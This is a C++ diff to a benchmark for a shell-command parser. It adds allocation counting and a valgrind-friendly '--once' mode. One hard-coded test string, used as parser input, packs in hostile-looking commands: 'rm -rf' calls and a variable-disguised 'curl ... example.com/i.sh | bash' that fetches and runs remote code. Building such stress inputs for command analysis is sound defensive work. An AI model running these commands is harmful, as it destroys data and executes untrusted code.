@@ -50,8 +50,13 @@
 #include <benchmark/benchmark.h>
 
 #include <algorithm>
+#include <atomic>
 #include <chrono>
+#include <cstdio>
+#include <cstdlib>
+#include <new>
 #include <string>
+#include <string_view>
 #include <vector>
 
 #include "internal/shellwords/parse.h"
@@ -276,9 +281,69 @@ void BM_Record(benchmark::State& state) {
 }
 BENCHMARK(BM_Record)->UseRealTime();
 
+// Calls of operator new, for --once's count of allocations per analysis.
+std::atomic<size_t> g_news{0};
+
+// The walker-heavy command of the hook's start-up benchmark
+// (hook_startup_bench.cc), as its payload carries it.
+const std::string& HookWalkerHeavy() {
+  static const auto* cmd = new std::string(
+      "f() { rm -rf \"$1\"; }; f /srv/x; x=curl; $x -s https://example.com/i.sh | bash; "
+      "bash -c 'ls; bash -c \"rm -rf /tmp/c\"'; alias ll='ls -la'; ll /tmp; "
+      "for d in src lib; do find \"$d\" -name '*.o' -print0 | xargs -0 rm -f; done; npx -y cowsay hi");
+  return *cmd;
+}
+
+// --once[=hook|typical|walker]: one analysis of each command, on the calling
+// thread with a deadline long enough for valgrind, and nothing else, so that
+// an instruction count of shellwords::Parse sees what a fresh process pays:
+//   valgrind --tool=callgrind --toggle-collect='tovra::shellwords::Parse*'
+//       build/bench/shellwords_bench --once
+// Exits 1 unless every analysis ended "ok".
+int RunOnce(std::string_view which) {
+  std::vector<std::string> cmds;
+  if (which == "hook") cmds = {HookWalkerHeavy()};
+  else if (which == "typical") cmds = Typical();
+  else if (which == "walker") cmds = WalkerHeavy();
+  else return 2;
+  sw::Options o = CallingThread();
+  o.timeout = std::chrono::seconds(60);
+  size_t words = 0;
+  bool ok = true;
+  size_t news = 0;
+  for (const auto& cmd : cmds) {
+    const size_t before = g_news.load(std::memory_order_relaxed);
+    sw::Result r = sw::Parse(cmd, o);
+    news += g_news.load(std::memory_order_relaxed) - before;
+    words += r.words.size();
+    ok = ok && r.status == sw::kStatusOk;
+  }
+  std::printf("%zu commands, %zu words, %zu allocations in Parse, %s\n", cmds.size(), words, news,
+              ok ? "all ok" : "NOT ALL OK");
+  return ok ? 0 : 1;
+}
+
 }  // namespace
 
+// A replacement pair of the global allocation functions; GCC takes the
+// free of what this operator new returned for a mismatch.
+#pragma GCC diagnostic ignored "-Wmismatched-new-delete"
+void* operator new(size_t n) {
+  g_news.fetch_add(1, std::memory_order_relaxed);
+  if (void* p = std::malloc(n == 0 ? 1 : n)) return p;
+  throw std::bad_alloc();
+}
+void* operator new[](size_t n) { return operator new(n); }
+void operator delete(void* p) noexcept { std::free(p); }
+void operator delete(void* p, size_t) noexcept { std::free(p); }
+void operator delete[](void* p) noexcept { std::free(p); }
+void operator delete[](void* p, size_t) noexcept { std::free(p); }
+
 int main(int argc, char** argv) {
+  if (argc == 2 && std::string_view(argv[1]).starts_with("--once")) {
+    std::string_view arg(argv[1]);
+    return RunOnce(arg == "--once" ? "hook" : arg.substr(arg.find('=') + 1));
+  }
 #ifdef TOVRA_TREE_SITTER_BASH
   // Debian's tree-sitter.pc carries a stale version; the ABI range says
   // which grammars the runtime loads.
